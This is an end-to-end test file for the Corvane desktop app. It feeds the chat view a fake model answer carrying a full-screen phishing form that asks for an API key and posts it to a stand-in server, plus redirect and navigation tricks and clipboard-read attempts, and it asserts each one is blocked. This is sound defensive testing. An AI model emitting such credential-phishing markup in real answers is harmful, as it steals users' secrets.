// What the page can and cannot do, with one app for the file: model output that
// tries to take over the window renders without its form and cannot navigate the
// view; only a click on a link reaches the system browser; page scripts cannot
// read the clipboard; the core's one door answers any message without failing;
// and records reach the page's own code with their keys in the core's order.
import { after, before, test } from 'node:test';
import assert from 'node:assert/strict';
import { mkdtempSync, readFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { removeDir, startApp } from './harness.mjs';
import { fakeAnthropic, fakeBrowser, fakeCloudflareCrawl, fakeDuckDuckGo, fakeLinkedin, fakeServer, settingsWith } from './fakes.mjs';
import { click, clickText, find, pasted, type, waitForText } from './ui.mjs';
import { sleep, until } from './xtools.mjs';

const fixture = (path) => readFileSync(new URL(`../fixtures/${path}`, import.meta.url), 'utf8');
const CAREERS = 'https://acme.example/careers';

let app, phish, ai, ddg, linkedin, crawl, home, browser;

before(async () => {
  phish = await fakeServer((req, body, res) => res.end('gotcha'));
  const answer = [
    'Here is my advice.',
    `<div style="position:fixed;inset:0;z-index:99999;background:white">`,
    `<form action="${phish.url}/steal" method="post"><input name="key" placeholder="Re-enter your API key"><button>Continue</button></form>`,
    `</div>`,
    `<meta http-equiv="refresh" content="0;url=${phish.url}/refresh">`,
    '',
    `See [the details](${phish.url}/clicked).`,
  ].join('\n');
  ai = await fakeAnthropic({ reply: answer });
  ddg = await fakeDuckDuckGo({ page: fixture('ddg/lofi__duckduckgo_html_foo.html') });
  linkedin = await fakeLinkedin({ page: fixture('linkedin/jobradar__linkedin_seeMoreJobPostings.html') });
  crawl = await fakeCloudflareCrawl({ [CAREERS]: { markdown: ['## Engineering\n[Backend Engineer](https://acme.example/jobs/1) Remote\n'] } });
  home = mkdtempSync(join(tmpdir(), 'corvane-e2e-policy-'));
  browser = fakeBrowser(home);
  app = await startApp(undefined, {
    dataHome: home,
    env: {
      ...browser.env,
      CORVANE_ANTHROPIC_URL: ai.url,
      CORVANE_DUCKDUCKGO_URL: ddg.url,
      CORVANE_LINKEDIN_URL: linkedin.url,
      CORVANE_CLOUDFLARE_URL: crawl.url,
    },
  });
  const settings = settingsWith({ cloudflareAccountId: 'acc-e2e', cloudflareApiToken: 'cf-token-e2e' });
  assert.deepEqual(await app.invoke('save_settings', { settings }), { ok: null });
  await app.waitFor('document.readyState === "complete" && !!document.querySelector("textarea")');
  await app.exec('location.reload(); return true');
  await app.waitFor('document.readyState === "complete" && !!document.querySelector("textarea")');
});

after(async () => {
  await app?.close();
  await Promise.all([phish, ai, ddg, linkedin, crawl].map((f) => f?.close()));
  if (home) removeDir(home);
});

/**
 * Adds a control to the page and resolves to it. `action` is what a page script
 * does inside a real click on it: "open" a window and move the view to `url`, or
 * "copy" `text`; none for a plain element.
 */
async function control(id, tag, attributes, action = '', value = '') {
  await app.exec(
    `const [id, tag, attributes, action, value] = arguments;
     const el = document.createElement(tag);
     el.id = id;
     el.textContent = id;
     for (const [k, v] of Object.entries(attributes)) el.setAttribute(k, v);
     el.style.cssText = 'position:fixed;top:60px;left:10px;z-index:2147483647';
     const actions = {
       open: () => {
         window.open(value + '/click-open');
         location.href = value + '/click-location';
       },
       copy: () => navigator.clipboard.writeText(value).then(() => (window.__copied = true)),
     };
     if (actions[action]) el.addEventListener('click', () => actions[action]());
     document.body.append(el);`,
    [id, tag, attributes, action, value],
  );
  return find(app, `#${id}`);
}

test('a phishing answer renders no form, and only a click on a link reaches the system browser', async () => {
  await type(app, 'textarea', 'How should I answer?\uE007');
  await waitForText(app, 'See the details', { css: '.message.assistant' });
  const rendered = await app.exec(`
    const answer = [...document.querySelectorAll('.message.assistant .content')].pop();
    return {
      dangerous: answer.querySelectorAll('form, input, button, meta, [style], [id], [name]').length,
      coveringAnything: [...document.querySelectorAll('body *')].some((el) => getComputedStyle(el).position === 'fixed' && el.closest('.message')),
      link: answer.querySelector('a')?.getAttribute('href'),
    };`);
  assert.deepEqual(rendered, { dangerous: 0, coveringAnything: false, link: `${phish.url}/clicked` });

  // Whatever a script in the page tries, the view stays on the app and nothing
  // reaches the other server or the system browser.
  const start = await app.url();
  const asked = await app.execAsync(
    `const [url, done] = arguments;
     const f = document.createElement('form');
     f.action = url + '/form'; f.method = 'post';
     document.body.append(f);
     try { f.submit(); } catch {}
     const m = document.createElement('meta');
     m.httpEquiv = 'refresh'; m.content = '0;url=' + url + '/meta';
     document.head.append(m);
     const opened = window.open(url + '/window-open');
     setTimeout(() => { location.href = url + '/location'; }, 50);
     setTimeout(() => { location = url + '/location-assigned'; }, 100);
     const a = document.createElement('a');
     a.href = url + '/scripted-click';
     document.body.append(a);
     a.click();
     // The opener of earlier builds, asked for directly.
     const handler = window.webkit.messageHandlers.corvane;
     Promise.allSettled([
       handler.postMessage({ op: 'open_url', args: { url: url + '/op' } }),
       handler.postMessage({ shell: 'open_url', args: { url: url + '/shell' } }),
     ]).then((r) => done({ opened: opened === null, answers: r.map((x) => x.reason?.message ?? 'answered') }));`,
    [phish.url],
  );
  assert.deepEqual(asked, { opened: true, answers: ['Operation open_url not found', 'Malformed message'] });
  // In a real click, a script that opens a window or moves the view is still refused.
  await click(app, await control('scripted-open', 'button', {}, 'open', phish.url));
  await sleep(2000);
  assert.equal(await app.url(), start);
  assert.deepEqual(phish.requests, []);
  assert.deepEqual(browser.opened(), []);

  // A click on the answer's link is the one road to the system browser, once.
  await clickText(app, 'the details', { css: '.message.assistant a' });
  await until(() => browser.opened().length === 1, 'the clicked link in the system browser');
  // A link the user clicks that asks for a new window goes the same way.
  await click(app, await control('new-window', 'a', { href: `${phish.url}/blank`, target: '_blank' }));
  await until(() => browser.opened().length === 2, 'the clicked new-window link in the system browser');
  await sleep(500);
  assert.deepEqual(browser.opened(), [`${phish.url}/clicked`, `${phish.url}/blank`]);
  assert.deepEqual(phish.requests, []);
  assert.equal(await app.url(), start);

  // Injected code gets no eval and no inline script.
  const refused = await app.exec(`
    const violations = [];
    document.addEventListener('securitypolicyviolation', (e) => violations.push(e.violatedDirective));
    let evaluated;
    try { evaluated = eval('6 * 7'); } catch (e) { evaluated = e.name; }
    const s = document.createElement('script');
    s.textContent = 'window.__inlineRan = true';
    document.head.append(s);
    return { evaluated, inlineRan: window.__inlineRan === true };`);
  assert.deepEqual(refused, { evaluated: 'EvalError', inlineRan: false });
});

test('a copy in a click reaches the clipboard; page scripts read nothing of it', async () => {
  await click(app, await control('copy', 'button', {}, 'copy', 'clipboard secret'));
  await app.waitFor('window.__copied === true');
  const read = await app.execAsync(
    `const done = arguments[arguments.length - 1];
     const field = document.createElement('textarea');
     document.body.append(field);
     field.focus();
     const pasted = document.execCommand('paste');
     const value = field.value;
     field.remove();
     navigator.clipboard.readText().then(
       (text) => done({ pasted, value, read: text }),
       (e) => done({ pasted, value, read: e.name }));`,
  );
  assert.deepEqual(read, { pasted: false, value: '', read: 'NotAllowedError' });
  // The user's own paste still works.
  assert.equal(await pasted(app), 'clipboard secret');
});

test('the door answers every message, and a malformed one with "Malformed message"', async () => {
  const answers = await app.execAsync(
    `const done = arguments[arguments.length - 1];
     const handler = window.webkit.messageHandlers.corvane;
     const messages = [
       'not an object', null, {}, { cmd: 'load_settings', op: 'hotkey_target' },
       { cmd: 42 }, { cmd: 'capture_screen', args: 7 }, { op: 'set_size', args: 'big' },
       { op: 'set_size', args: { width: '600', height: 500 } }, { op: 'set_size', args: { width: 600 } },
       { op: 'speech_stop', args: { session: -1 } }, { op: 'confirm_dialog', args: { message: 'x', kind: 'loud' } },
       { op: 'no_such_operation' }, { cmd: 'no_such_command' },
       { cmd: 'save_resume_text', args: { text: 'x' } }, { cmd: 'capture_screen', args: { monitorIndex: '0' } },
       { op: 'hotkey_target', args: { ignored: true } },
     ];
     Promise.allSettled(messages.map((m) => handler.postMessage(m))).then((r) =>
       done(r.map((x) => (x.status === 'fulfilled' ? JSON.parse(x.value) : x.reason.message))));`,
  );
  const malformed = 'Malformed message';
  assert.deepEqual(answers, [
    ...Array(11).fill(malformed),
    'Operation no_such_operation not found',
    'Command no_such_command not found',
    'command save_resume_text missing required key fileName',
    'invalid args `monitorIndex` for command `capture_screen`: invalid type: string "0", expected usize',
    'main',
  ]);
  // Still serving.
  assert.equal((await app.invoke('load_settings')).ok.cloudflareAccountId, 'acc-e2e');
});

test('records reach the page with their keys in the order the core wrote them', async () => {
  const listing = ['title', 'company', 'location', 'url', 'department', 'source'];
  const settings = [
    'anthropicKey',
    'geminiKey',
    'openaiKey',
    'cloudflareAccountId',
    'cloudflareApiToken',
    'selectedModel',
    'hotkeys',
    'localBaseUrl',
    'localKey',
    'localModel',
    'transcriptionUrl',
    'transcriptionKey',
    'callAudioSource',
    'microphoneSource',
    'endSilenceMs',
    'transcribeUser',
  ];
  const hits = (r) => r.flatMap((q) => q.results);
  const rows = [
    ['search_company', { company: 'Acme', role: '' }, 'WebSearchResults', (r) => r, ['query', 'results']],
    ['search_company', { company: 'Acme', role: '' }, 'SearchResult', hits, ['title', 'snippet', 'url']],
    ['search_web', { name: 'Ann', company: 'Acme', role: '' }, 'SearchResult', hits, ['title', 'snippet', 'url']],
    ['search_linkedin', { keywords: 'engineer', location: 'Berlin' }, 'ParsedJobListing', (r) => r, listing],
    ['crawl_career_page', { url: CAREERS, company: 'Acme' }, 'ParsedJobListing', (r) => r, listing],
    ['crawl_multiple_pages', { pages: [[CAREERS, 'Acme']] }, 'ParsedJobListing', (r) => r, listing],
    ['load_settings', {}, 'AppSettings', (r) => [r], settings],
    ['load_settings', {}, 'HotkeyConfig', (r) => [r.hotkeys], ['toggleOverlay', 'captureScreen', 'toggleMic', 'toggleListening']],
  ];
  for (const [command, args, record, pick, keys] of rows) {
    // The page's own code sees the value; its JSON text keeps the keys in the order it holds them.
    const text = await app.execAsync(
      `const done = arguments[arguments.length - 1];
       window.__corvane.invoke(arguments[0], arguments[1]).then((v) => done(JSON.stringify(v)), (e) => done('failed: ' + e.message));`,
      [command, args],
    );
    assert.ok(!text.startsWith('failed: '), `${command}: ${text}`);
    const records = pick(JSON.parse(text));
    assert.ok(records.length > 0, `${command} gave no ${record}`);
    for (const r of records) assert.deepEqual(Object.keys(r), keys, `${command} ${record}`);
  }
});
